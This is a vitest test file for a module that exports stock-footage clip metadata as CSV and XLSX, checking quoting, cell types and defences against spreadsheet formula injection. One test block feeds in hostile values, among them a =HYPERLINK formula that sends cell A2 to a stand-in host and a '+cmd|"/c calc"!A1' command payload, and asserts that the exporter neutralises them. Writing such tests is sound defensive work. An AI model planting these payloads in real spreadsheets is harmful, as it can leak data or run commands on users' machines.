// The sheet as the marketplace and spreadsheet programs receive it: CSV text
// and XLSX bytes, the workbook read back with an independent reader.
import * as XLSX from '@e965/xlsx';
import { describe, expect, test } from 'vitest';
import { buildCSV, buildExportRows, buildXLSX, csvField, SHEET_COLUMNS } from '../../src/delivery/index.js';
import { curatedClip, testBatchSettings } from '../../src/testing/clip-records.js';

/**
 * A plain join is enough because no column name holds a comma, a quote or a line break.
 */
const HEADER_LINE = SHEET_COLUMNS.join(',');

function readBack(bytes: Uint8Array) {
  const workbook = XLSX.read(bytes, { type: 'array' });
  return { names: workbook.SheetNames, sheet: workbook.Sheets[workbook.SheetNames[0]!]! };
}

describe('CSV', () => {
  // Quotes appear just where the text holds a comma, a line break or a double quote, and inner
  // double quotes are doubled. Null and undefined both become an empty field.
  test.each([
    [true, 'TRUE'],
    [false, 'FALSE'],
    [null, ''],
    [undefined, ''],
    ['plain text', 'plain text'],
    ['boats, harbour', '"boats, harbour"'],
    ['line one\nline two', '"line one\nline two"'],
    ['carriage\rreturn', '"carriage\rreturn"'],
    ['the "Tagus" river', '"the ""Tagus"" river"'],
  ])('%j is written %j', (value, expected) => {
    expect(csvField(value)).toBe(expected);
  });

  test('two clips give three lines joined by CR LF, a byte-order mark first and no break at the end', () => {
    const csv = buildCSV([curatedClip(), curatedClip({ footageName: 'tram_climb' })], testBatchSettings());
    expect(csv.startsWith('\uFEFF')).toBe(true);
    expect(csv.endsWith('\r\n')).toBe(false);
    const lines = csv.slice(1).split('\r\n');
    expect(lines).toHaveLength(3);
    expect(lines[0]).toBe(HEADER_LINE);
    expect(lines[1]).toBe(
      'Harbour_sunrise_4K30.MP4,Fishing boats leave the harbour at sunrise.,"harbour, sunrise, boats",Transportation,' +
        'Lisbon trams,FALSE,,,,,,Harbour at sunrise,Portugal,03 09 2024',
    );
    expect(lines[2]!.startsWith('Tram_climb.MP4,')).toBe(true);
  });

  test('a description with a comma is quoted and a title with a double quote has it doubled', () => {
    const clip = curatedClip({ description: 'Boats, nets and gulls', title: 'The "Tagus" at dawn', editorial: true });
    const line = buildCSV([clip], testBatchSettings()).split('\r\n')[1]!;
    expect(line).toContain(',"Boats, nets and gulls",');
    expect(line).toContain(',"The ""Tagus"" at dawn",');
    expect(line).toContain(',TRUE,');
  });

  test('a title with a line break stays inside one quoted field', () => {
    const csv = buildCSV([curatedClip({ title: 'Harbour\r\nat sunrise' })], testBatchSettings());
    expect(csv).toContain(',"Harbour\r\nat sunrise",');
  });

  test('an empty batch is the header line alone', () => {
    expect(buildCSV([], testBatchSettings())).toBe(`\uFEFF${HEADER_LINE}`);
  });
});

describe('XLSX', () => {
  // Row and column count from 0: (0, 0) is A1 and (1, 5) is F2, the Editorial cell of the first
  // clip.
  const address = (row: number, column: number) => XLSX.utils.encode_cell({ r: row, c: column });

  test('one sheet named "Clips": the header row, then every value with its cell type', async () => {
    const clips = [
      curatedClip({ description: 'Boats, nets and "gulls"' }),
      curatedClip({ editorial: true, footageName: 'tram_climb', editorialCaption: 'Trams climb the hill.', editorialDate: '2024-03-08' }),
    ];
    const settings = testBatchSettings({ editorialCity: 'Lisbon', editorialCountry: 'Portugal' });
    const bytes = await buildXLSX(clips, settings);
    expect(bytes).toBeInstanceOf(Uint8Array);
    const { names, sheet } = readBack(bytes);
    expect(names).toEqual(['Clips']);
    expect(sheet['!ref']).toBe('A1:N3');

    SHEET_COLUMNS.forEach((column, c) => expect(sheet[address(0, c)]).toMatchObject({ t: 's', v: column }));
    const rows = buildExportRows(clips, settings);
    rows.forEach((row, r) => {
      SHEET_COLUMNS.forEach((column, c) => {
        const value = row[column];
        const cell = sheet[address(r + 1, c)];
        if (typeof value === 'boolean') expect(cell, `${column} of row ${r + 1}`).toMatchObject({ t: 'b', v: value });
        // The writer leaves an empty text cell out; the reader then sees no cell, which spreadsheets show as empty.
        else if (value === '') expect(cell?.v ?? '', `${column} of row ${r + 1}`).toBe('');
        else expect(cell, `${column} of row ${r + 1}`).toMatchObject({ t: 's', v: value });
      });
    });
    // Spot checks against values written by hand, so a wrong row builder cannot pass on its own.
    expect(sheet.A2.v).toBe('Harbour_sunrise_4K30.MP4');
    expect(sheet.F2).toMatchObject({ t: 'b', v: false });
    expect(sheet.A3.v).toBe('ED_Tram_climb.MP4');
    expect(sheet.F3).toMatchObject({ t: 'b', v: true });
    expect(sheet.H3.v).toBe('Lisbon');
    expect(sheet.K3.v).toBe('03 08 2024');
    expect(sheet.N3.v).toBe('03 09 2024');
  });

  test('text that looks like a number or a date stays text', async () => {
    const { sheet } = readBack(await buildXLSX([curatedClip({ title: 'SUM(A1:A2)', category: '00123', description: '2024-03-09' })], testBatchSettings()));
    expect(sheet.L2).toMatchObject({ t: 's', v: 'SUM(A1:A2)' });
    expect(sheet.L2.f).toBeUndefined();
    expect(sheet.D2).toMatchObject({ t: 's', v: '00123' });
    expect(sheet.B2).toMatchObject({ t: 's', v: '2024-03-09' });
  });

  test('an empty batch is the header row alone', async () => {
    const { sheet } = readBack(await buildXLSX([], testBatchSettings()));
    expect(sheet['!ref']).toBe('A1:N1');
  });
});

describe('cells that a spreadsheet would run as formulas', () => {
  const HYPERLINK = '=HYPERLINK("http://example.test/?"&A2,"Details")';
  const hostile = curatedClip({
    title: HYPERLINK,
    description: '+cmd|"/c calc"!A1 and more',
    keywords: ['-2+3', '@SUM(1)', 'harbour'],
    category: '\t=1+1',
    editorial: true,
    editorialCaption: '\r=2+2 caption',
    editorialCity: '=Lisbon',
    footageName: '=harbour',
  });
  const settings = testBatchSettings({ batchName: '@batch', shootingCountry: '-Portugal' });

  test('no text cell starts with =, +, -, @, a tab or a carriage return, in the rows of both formats', async () => {
    const [row] = buildExportRows([hostile], settings);
    for (const column of SHEET_COLUMNS) {
      const value = row![column];
      if (typeof value === 'string') expect(value, column).not.toMatch(/^[=+\-@\t\r]/);
    }
    expect(row!.Title).toBe('HYPERLINK("http://example.test/?"&A2,"Details")');
    expect(row!.Keywords).toBe('2+3, @SUM(1), harbour');
    expect(row!.Category).toBe('1+1');
    expect(row!['Batch name']).toBe('batch');
    expect(row!['File Name']).toBe('ED_Harbour.MP4');

    const line = buildCSV([hostile], settings).split('\r\n')[1]!;
    // Every field of the line, quoted or not, starts with none of them.
    const fields = line.match(/("([^"]|"")*"|[^,]*)(,|$)/g)!.map((field) => field.replace(/,$/, '').replace(/^"/, ''));
    for (const field of fields) expect(field).not.toMatch(/^[=+\-@\t\r]/);
    expect(line).toContain(',"HYPERLINK(""http://example.test/?""&A2,""Details"")",');

    const { sheet } = readBack(await buildXLSX([hostile], settings));
    expect(sheet.L2).toMatchObject({ t: 's', v: 'HYPERLINK("http://example.test/?"&A2,"Details")' });
  });
});

describe('the File Name cell of a file whose name starts like a formula', () => {
  // Clips not renamed yet keep their camera or editor's name, which the sheet must name exactly.
  const unrenamed = (filename: string) => curatedClip({ filename, path: `/shoots/day1/${filename}`, footageName: '' });

  test.each(['-take1.mov', '=cut.mov', '+b-roll.MP4', '@dawn.mov'])(
    'the XLSX has "%s" whole, as a text cell, and the CSV has it behind an apostrophe',
    async (filename) => {
      const clip = unrenamed(filename);
      const { sheet } = readBack(await buildXLSX([clip], testBatchSettings()));
      expect(sheet.A2).toMatchObject({ t: 's', v: filename });
      expect(sheet.A2.f).toBeUndefined();

      const line = buildCSV([clip], testBatchSettings()).split('\r\n')[1]!;
      expect(line.startsWith(`'${filename},`)).toBe(true);
      // A spreadsheet reading the CSV sees text, not a formula.
      const fromCsv = XLSX.read(buildCSV([clip], testBatchSettings()).slice(1), { type: 'string' }).Sheets.Sheet1!;
      expect(fromCsv.A2.f).toBeUndefined();
      expect(fromCsv.A2.t).toBe('s');
    },
  );

  test('the other text cells of that row keep losing the leading characters', async () => {
    const clip = curatedClip({ filename: '-take1.mov', path: '/shoots/day1/-take1.mov', footageName: '', title: '=SUM(1)' });
    const line = buildCSV([clip], testBatchSettings()).split('\r\n')[1]!;
    expect(line).toContain(',SUM(1),');
    const { sheet } = readBack(await buildXLSX([clip], testBatchSettings()));
    expect(sheet.L2.v).toBe('SUM(1)');
  });

  test('an ordinary name gets no apostrophe', () => {
    const line = buildCSV([unrenamed('C0012.MP4')], testBatchSettings()).split('\r\n')[1]!;
    expect(line.startsWith('C0012.MP4,')).toBe(true);
  });
});
